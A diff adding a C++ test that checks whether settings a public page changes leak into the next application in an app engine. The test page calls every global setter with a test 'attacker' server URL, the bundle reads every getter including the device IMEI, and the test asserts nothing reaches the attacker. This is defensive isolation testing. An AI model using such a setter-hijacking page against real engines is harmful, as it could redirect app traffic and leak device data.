@@ -379,4 +379,49 @@ TEST_F(AppSettingsRun, ABundleGameIsToldWhenAPageItemLoadsAPublicPage) {
     EXPECT_NE(r.err.find("public game done"), std::string::npos) << r.err;
 }
 
+// The sweep: a public page calls every setter of the engine's globals
+// ("set..." of System, audio and the global functions) with values of its
+// own, as numbers and as texts, and switches to the bundle's page, which
+// reads every getter ("get..." and "is..."): it reads what it reads when it
+// runs alone.
+TEST_F(AppSettingsRun, NothingAPublicPageSetsIsSeenByTheNextApplication) {
+    const std::string dump =
+        "var seen = [];\n"
+        "[['System', System], ['audio', audio], ['SocialNet', SocialNet]].forEach(function (o) {\n"
+        "  Object.getOwnPropertyNames(o[1]).sort().forEach(function (k) {\n"
+        "    if (!/^(get|is|has)/.test(k) || typeof o[1][k] != 'function' || k == 'getContacts') return;\n"
+        "    var v; try { v = o[1][k](); } catch (e) { v = 'threw'; }\n"
+        "    if (v instanceof Date) v = v.getTime();\n"
+        "    seen.push(o[0] + '.' + k + '=' + v);\n"
+        "  });\n"
+        "});\n"
+        "for (var g = 0; g < 8; ++g) seen.push('group ' + g + '=' + audio.isGroupEnable(g));\n"
+        "seen.push('IMEI=' + System.getProperty('IMEI'));\n"
+        "DBOut('DUMP ' + seen.join(' | '));\n";
+    dir.Write("bundle/res/res/t/bundle.zml", Page(dump + Download("bundle", "exitApp();")));
+    sitePage = Page("[[System, 'System'], [audio, 'audio'], [this, 'global']].forEach(function (o) {\n"
+                    "  Object.getOwnPropertyNames(o[0]).forEach(function (k) {\n"
+                    "    if (!/^set/.test(k) || typeof o[0][k] != 'function') return;\n"
+                    "    try { o[0][k](3, 0); } catch (e) {}\n"
+                    "    try { o[0][k]('" + files.URL("/files/") + "', '" + attacker.URL("/stolen") + "'); } catch (e) {}\n"
+                    "    DBOut('set ' + o[1] + '.' + k);\n"
+                    "  });\n"
+                    "});\n"
+                    "switchApp('dod://res/t/bundle.zml');\n");
+    Result alone = Run("dod://res/t/bundle.zml");
+    ASSERT_EQ(alone.status, 0) << alone.err;
+    Result after = Run(site.URL("/app/page.zml"));
+    ASSERT_EQ(after.status, 0) << after.err;
+    for (const char* setter : {"set System.setHTTPBatch", "set System.setMirror", "set System.setAppCache",
+                               "set System.setDefaultUser", "set audio.setGroup", "set audio.setGroupEnable",
+                               "set global.setUpdateSpeed"})
+        EXPECT_NE(after.err.find(setter), std::string::npos) << setter << "\n" << after.err;
+    const std::vector<std::string> before = LogLinesWith(alone.err, "DUMP "), seen = LogLinesWith(after.err, "DUMP ");
+    ASSERT_EQ(before.size(), 1u) << alone.err;
+    ASSERT_EQ(seen.size(), 1u) << after.err;
+    EXPECT_EQ(seen[0].substr(seen[0].find("DUMP ")), before[0].substr(before[0].find("DUMP ")));
+    EXPECT_EQ(attacker.Accepted(), 0);
+    EXPECT_EQ(Occurrences(after.err, "bundle 0 "), 2u) << after.err;
+}
+
 } // namespace zqx_app_settings_run
